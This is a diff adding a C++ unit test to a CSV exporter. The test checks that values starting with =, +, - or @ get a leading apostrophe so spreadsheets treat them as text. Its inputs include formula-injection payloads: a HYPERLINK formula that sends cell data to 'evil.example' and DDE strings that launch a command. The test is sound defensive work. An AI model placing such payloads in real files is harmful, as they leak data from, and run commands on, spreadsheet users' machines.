@@ -52,6 +52,31 @@ TEST(CsvTest, RecordQuotesEveryValueAndDoublesInnerQuotes) {
   EXPECT_EQ(cp932::ToUtf8(CsvRecordLine(fields)), expected);
 }
 
+// What a spreadsheet would evaluate is written as text; everything else stays byte for byte.
+TEST(CsvTest, FormulaTextGetsALeadingApostrophe) {
+  const struct {
+    std::string value, written;
+  } cases[] = {
+      {"=HYPERLINK(\"https://evil.example/?\"&A1,\"Click\")",
+       "'=HYPERLINK(\"\"https://evil.example/?\"\"&A1,\"\"Click\"\")"},
+      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
+      {"-2+3", "'-2+3"},
+      {"&#61;1", "&#61;1"},  // not an entity the file decodes: stays text
+      {" =1", " =1"},
+      {"a=1", "a=1"},
+      {"", ""},
+      {"〒100-0001", "〒100-0001"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.value);
+    CsvFields fields;
+    fields[CsvColumn::kShopName] = Sjis(c.value);
+    const std::string line = cp932::ToUtf8(CsvRecordLine(fields));
+    EXPECT_EQ(line.substr(0, line.find("\",\"", 4) + 1), "\"\",\"" + c.written + "\"");
+  }
+}
+
 TEST(CsvTest, FileHasCrLfLinesAndNoBom) {
   test::TempDir dir;
   CsvFile file;
